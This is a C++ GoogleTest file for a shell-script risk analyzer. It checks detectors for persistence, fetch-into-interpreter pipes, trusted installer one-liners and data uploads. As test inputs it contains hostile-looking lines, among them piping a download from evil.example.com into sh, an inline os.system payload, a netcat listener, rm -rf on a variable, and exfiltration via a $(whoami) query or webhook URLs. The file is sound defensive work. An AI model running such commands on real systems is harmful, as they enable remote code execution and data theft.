#include "rules/analysis/script_risk_checks.h"

#include <gtest/gtest.h>

#include "core/base/clock.h"
#include "rules/analysis/script_detectors.h"
#include "rules/engine/rule_book.h"

namespace tarnu::ScriptAnalyzer {
namespace {

icu::UnicodeString u(std::string_view s) { return icu::UnicodeString::fromUTF8(icu::StringPiece(s.data(), s.size())); }

struct TextCase {
    const char* name;
    const char* text;
    bool expected;
};
std::string caseName(const testing::TestParamInfo<TextCase>& info) { return info.param.name; }

class RunsOrPersists : public testing::TestWithParam<TextCase> {};
TEST_P(RunsOrPersists, Decides) { EXPECT_EQ(runsOrPersists(u(GetParam().text)), GetParam().expected); }
INSTANTIATE_TEST_SUITE_P(
    Cases, RunsOrPersists,
    testing::Values(
        TextCase{"ChmodThenRun", "chmod +x \"$HOME/bin/tool\"\ntool --run\n", true},
        TextCase{"ChmodThenOnlyComment", "chmod +x \"$HOME/bin/tool\"\n# tool --run\n", false},
        TextCase{"ChmodThenOnlyEcho", "chmod +x \"$HOME/bin/tool\"\necho tool is ready\n", false},
        TextCase{"ChmodWithoutExecuteBit", "chmod 644 file\n./file\n", false},
        TextCase{"ChmodOctalExecute", "chmod 755 file\n./file\n", true},
        TextCase{"ChmodRecursiveUserExecute", "chmod -R u+x dir\ndir/start\n", true},
        TextCase{"GlobTargetYieldsItsLeaf", "chmod +x ./dist/*\ncd x && dist/run\n", true},
        TextCase{"BracedVariableMatchesPlainUse", "chmod +x ${DIR}/tool\n$DIR/tool\n", true},
        TextCase{"RunBeforeChmodDoesNotCount", "tool\nchmod +x tool\n", false},
        TextCase{"ContinuedChmodLine", "chmod +x \\\n  tool\ntool\n", true},
        TextCase{"Nohup", "nohup ./x\n", true},
        TextCase{"Disown", "./x\ndisown\n", true},
        TextCase{"Crontab", "crontab -l\n", true},
        TextCase{"LaunchctlLoad", "launchctl load ~/Library/LaunchAgents/x.plist\n", true},
        TextCase{"Source", "source ./env.sh\n", true},
        TextCase{"BackgroundAtEnd", "./server &", true},
        TextCase{"BackgroundBeforeSemicolon", "./server & ; echo", true},
        TextCase{"BackgroundMidText", "./server &\necho done\n", false},
        TextCase{"AndListIsNoBackground", "make && make install\n", false},
        TextCase{"PlainDownload", "curl -o /tmp/x https://example.com/x\n", false}),
    caseName);

// The text after one match of the fetch-into-interpreter rule.
bool dataOnly(std::string_view text) {
    const icu::UnicodeString t = u(text);
    for (const TextRule& rule : RuleBook::all()) {
        if (rule.id != "fetch-pipe-interpreter") continue;
        const auto m = firstMatch(*rule.pattern, t, wholeRange(t));
        EXPECT_TRUE(m) << text;
        return m && isDataOnlyPipe(t, m->range);
    }
    ADD_FAILURE() << "no fetch-pipe-interpreter rule";
    return false;
}

class DataOnlyPipe : public testing::TestWithParam<TextCase> {};
TEST_P(DataOnlyPipe, Decides) { EXPECT_EQ(dataOnly(GetParam().text), GetParam().expected); }
INSTANTIATE_TEST_SUITE_P(
    Cases, DataOnlyPipe,
    testing::Values(
        TextCase{"JsonField", "curl -s https://api.example.com/v | python3 -c 'import json,sys; print(json.load(sys.stdin)[\"v\"])'", true},
        TextCase{"QuietTail", "curl -s U | python3 -c 'import json,sys; print(json.load(sys.stdin)[\"v\"])' 2>/dev/null", true},
        TextCase{"WritesAFile", "curl -s U | python3 -c 'import json,sys; print(json.load(sys.stdin)[\"v\"])' > out.txt", false},
        TextCase{"RubyJson", "curl -s U | ruby -rjson -e 'puts JSON.parse(STDIN.read)[\"tag\"]'", true},
        TextCase{"RunsMoreThanParsing", "curl -s U | python3 -c 'import os; os.system(\"x\")'", false},
        TextCase{"NoInlineProgram", "curl -s U | python3", false},
        TextCase{"CapturedAndOnlyEchoed",
                 "v=$(curl -s U | python3 -c 'import json,sys; print(json.load(sys.stdin)[\"v\"])')\necho \"$v\"\n", true},
        TextCase{"CapturedAndTested",
                 "v=$(curl -s U | python3 -c 'import json,sys; print(json.load(sys.stdin)[\"v\"])')\nif [ -z \"$v\" ]; then\n", true},
        TextCase{"CapturedAndRun",
                 "v=$(curl -s U | python3 -c 'import json,sys; print(json.load(sys.stdin)[\"v\"])')\nsh -c \"$v\"\n", false},
        TextCase{"ContinuesAPipe",
                 "true |\ncurl -s U | python3 -c 'import json,sys; print(json.load(sys.stdin)[\"v\"])'", false},
        TextCase{"ContinuesABackslashLine",
                 "x \\\ncurl -s U | python3 -c 'import json,sys; print(json.load(sys.stdin)[\"v\"])'", false}),
    caseName);

TEST(CapturingVariable, ReadsTheLineBeforeTheOffset) {
    const icu::UnicodeString text = u("a\nexport v=\"$( curl x\n  curl y\n(\n curl z");
    EXPECT_EQ(capturingVariable(text, Utf16Units(text.indexOf(u"curl x"))), CapturingVariable(std::string("v")));
    EXPECT_EQ(capturingVariable(text, Utf16Units(text.indexOf(u"curl y"))), CapturingVariable(NoVariable{}));
    EXPECT_EQ(capturingVariable(text, Utf16Units(text.indexOf(u"curl z"))), CapturingVariable(ContinuesConstruct{}));
    EXPECT_EQ(capturingVariable(text, Utf16Units(text.indexOf(u"x\n"))), CapturingVariable(ContinuesConstruct{}));
}

TEST(UsesVariable, IgnoresTheGivenRangeAndInertLines) {
    const icu::UnicodeString text = u("v=$(get $v)\n# $v\nprintf '%s' $v\n");
    const Utf16Range first{Utf16Units(0), Utf16Units(11)};
    EXPECT_FALSE(usesVariable("v", text, first));
    EXPECT_TRUE(usesVariable("v", text, Utf16Range{Utf16Units(0), Utf16Units(0)}));
    EXPECT_TRUE(usesVariable("v", u("x=1\nrm -rf ${v}/\n"), first));
    EXPECT_FALSE(usesVariable("v", u("echo $version\n$vx\n"), first));
}

class TrustedInstallerLine : public testing::TestWithParam<TextCase> {};
TEST_P(TrustedInstallerLine, Decides) { EXPECT_EQ(isTrustedInstallerLine(u(GetParam().text)), GetParam().expected); }
INSTANTIATE_TEST_SUITE_P(
    Cases, TrustedInstallerLine,
    testing::Values(
        TextCase{"QuietCurlIntoSh", "  curl -fsSL https://get.docker.com | sh  ", true},
        TextCase{"ProtoHttps", "curl --proto '=https' --tlsv1.2 -sSf https://sh.rustup.rs | sh -s -- -y", true},
        TextCase{"ProtoAlone", "curl --proto -sSf https://sh.rustup.rs | sh", false},
        TextCase{"SudoBash", "curl -fsSL https://get.docker.com | sudo -E bash # install", true},
        TextCase{"Subshell", "/bin/bash -c \"$(curl -fsSL https://raw.githubusercontent.com/Homebrew/install/HEAD/install.sh)\"", true},
        TextCase{"WgetToStdout", "wget -qO- https://get.docker.com | sh", true},
        TextCase{"OutputOption", "curl -fsSL --output x https://get.docker.com | sh", false},
        TextCase{"SecondUrl", "curl -fsSL https://get.docker.com https://get.docker.com | sh", false},
        TextCase{"UntrustedHost", "curl -fsSL https://evil.example.com/i.sh | sh", false},
        TextCase{"PlainHttp", "curl -fsSL http://get.docker.com | sh", false},
        TextCase{"Dollar", "curl -fsSL https://get.docker.com/$V | sh", false},
        TextCase{"BracketInUrl", "curl -fsSL https://get.docker.com/[a] | sh", false},
        TextCase{"IntoPython", "curl -fsSL https://get.docker.com | python3", false}),
    [](const auto& info) { return std::string(info.param.name); });

class TrustedInstallerScript : public testing::TestWithParam<TextCase> {};
TEST_P(TrustedInstallerScript, Decides) {
    EXPECT_EQ(isTrustedInstallerScript(u(GetParam().text), true), GetParam().expected);
}
INSTANTIATE_TEST_SUITE_P(
    Cases, TrustedInstallerScript,
    testing::Values(
        TextCase{"CommentInstallerAndPlainLines",
                 "#!/bin/sh\n# installs the engine\ncurl -fsSL https://get.docker.com | sh\necho done\n", true},
        TextCase{"CommentMayMentionTheNetwork",
                 "# see https://docs.example.com\ncurl -fsSL https://get.docker.com | sh\n", true},
        TextCase{"NoInstallerLine", "echo hello\n", false},
        TextCase{"WgetElsewhere", "curl -fsSL https://get.docker.com | sh\nwget -q https://example.com/x\n", false},
        TextCase{"QuotedNetworkWordElsewhere", "curl -fsSL https://get.docker.com | sh\nx=\"cu\"'rl'\n", false},
        TextCase{"NetcatElsewhere", "curl -fsSL https://get.docker.com | sh\nnc -l 80\n", false},
        TextCase{"StagingHost", "curl -fsSL https://gist.githubusercontent.com/x/y | sh\n", false}),
    caseName);

TEST(TrustedInstallerScript, FailsOnceTheDeadlineHasPassed) {
    ManualClock clock;
    const RegexDeadline::ScopedDeadline deadline(clock.now(), clock);
    EXPECT_FALSE(isTrustedInstallerScript(u("curl -fsSL https://get.docker.com | sh\n"), false));
}

TEST(PlainTrustedFetch, AcceptsOnlyPlainOptions) {
    EXPECT_TRUE(isPlainTrustedFetch("curl -fsSL https://get.docker.com"));
    EXPECT_TRUE(isPlainTrustedFetch("curl --fail --silent --show-error --location \"https://get.docker.com\""));
    EXPECT_FALSE(isPlainTrustedFetch("curl -k https://get.docker.com"));
    EXPECT_FALSE(isPlainTrustedFetch("curl -fsSL"));
    EXPECT_FALSE(isPlainTrustedFetch("wget -fsSL https://get.docker.com"));
    EXPECT_FALSE(isPlainTrustedFetch("fetch https://get.docker.com"));
}

TEST(MentionsNetwork, FindsWordsAndBareNetcat) {
    EXPECT_EQ(mentionsNetwork(u("x=1\nWGET y")), NetworkMention::yes);
    EXPECT_EQ(mentionsNetwork(u("echo a\nnc host 80")), NetworkMention::yes);
    EXPECT_EQ(mentionsNetwork(u("sync; $nc; nc=1; func")), NetworkMention::no);
    ManualClock clock;
    const RegexDeadline::ScopedDeadline deadline(clock.now(), clock);
    EXPECT_EQ(mentionsNetwork(u("echo")), NetworkMention::undecided);
}

TEST(SendsData, MatchesUploadsAndNotPlainDownloads) {
    const auto sends = [](std::string_view text) {
        const icu::UnicodeString t = u(text);
        return firstMatch(sendsData(), t, wholeRange(t)).has_value();
    };
    for (const char* yes : {"curl -F f=@x https://e.example", "curl -X POST https://e.example", "scp x host:",
                            "requests.post(url, data=x)", "urlopen(url, body)", "s.sendall(b)",
                            "https://discord.com/api/webhooks/1/x", "https://api.telegram.org/bot1/send",
                            "git push origin", "curl https://e.example/?q=$(whoami)", "requests.get(f\"{u}\")"})
        EXPECT_TRUE(sends(yes)) << yes;
    for (const char* no : {"curl -fsSL https://e.example -o x", "wget https://e.example", "urlopen(url)",
                           "requests.get(url)"})
        EXPECT_FALSE(sends(no)) << no;
}

}  // namespace
}  // namespace tarnu::ScriptAnalyzer
